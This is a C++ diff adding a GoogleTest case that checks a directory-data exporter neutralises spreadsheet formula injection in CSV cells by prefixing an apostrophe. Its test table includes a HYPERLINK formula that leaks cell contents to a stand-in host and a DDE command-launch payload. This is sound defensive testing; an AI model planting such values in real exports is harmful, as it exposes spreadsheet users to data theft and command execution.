@@ -8,7 +8,9 @@
 #include <QDir>
 #include <QFile>
 #include <QTemporaryDir>
+#include <algorithm>
 #include <gtest/gtest.h>
+#include <iterator>
 #include <unistd.h>
 
 namespace {
@@ -146,6 +148,47 @@ TEST(ResultTables, RecordLineInBothTables) {
     EXPECT_EQ(cells.size(), 31);
     EXPECT_EQ(cells[3], "ООО \"Ромашка\"");
     EXPECT_EQ(cells[27], "Цены: 700р.; Wi-Fi: есть");
+}
+
+TEST(ResultTables, CellsASpreadsheetWouldEvaluateAreWrittenAsText) {
+    const struct {
+        const char* name;
+        Column column;
+        QString text, cell;
+    } rows[] = {
+        {"formula name", Column::OrgName, "=1+2", "'=1+2"},
+        {"live link", Column::FirmDescr, "=HYPERLINK(\"http://x/?leak=\"&A1,\"click\")",
+         "'=HYPERLINK(\"http://x/?leak=\"&A1,\"click\")"},
+        {"plus", Column::Services, "+7 (383) 000", "'+7 (383) 000"},
+        {"minus", Column::StreetAddress, "-1 этаж", "'-1 этаж"},
+        {"at", Column::Schedule, "@SUM(1+1)", "'@SUM(1+1)"},
+        {"tab", Column::Paymethods, "\t=1", "'\t=1"},
+        {"carriage return", Column::Cats, "\r=1", "'\r=1"},
+        {"an apostrophe of its own", Column::OrgName, "'=1", "''=1"},
+        {"inside the text", Column::OrgName, "a=1+2", "a=1+2"},
+        {"current fax", Column::FaxNumber, "+7 383 209", "'+7 383 209"},
+        {"negative coordinate stays a number", Column::Latitude, "-54.98", "-54.98"},
+        {"a coordinate that is no number", Column::Longitude, "-cmd|' /C calc'!A0", "'-cmd|' /C calc'!A0"},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.name);
+        TRecord r = FullFirm();
+        r[Column::AddressNote].clear();
+        r[row.column] = row.text;
+        TColumnStore store;
+        store.AppendRecord(r);
+        const QStringList lines = Lines(TableBytes(store, {}, TTableKind::Current), "\n");
+        ASSERT_EQ(lines.size(), 2);
+        const QStringList header = TableHeader({});
+        const qsizetype at = header.indexOf(QString::fromUtf16(
+            std::find_if(std::begin(kTableColumns), std::end(kTableColumns), [&](const TTableColumn& c) {
+                return c.Source == row.column;
+            })->Header));
+        ASSERT_GE(at, 0);
+        EXPECT_EQ(ReadCsvLine(lines[1]).value(at), row.cell);
+        // The workbook gets the text itself: its cells are strings, never formulas.
+        EXPECT_EQ(TableCells(store, 0, {}, TTableKind::Current).value(at), row.text);
+    }
 }
 
 TEST(ResultTables, AddressWithoutNoteAndEmptyPhones) {
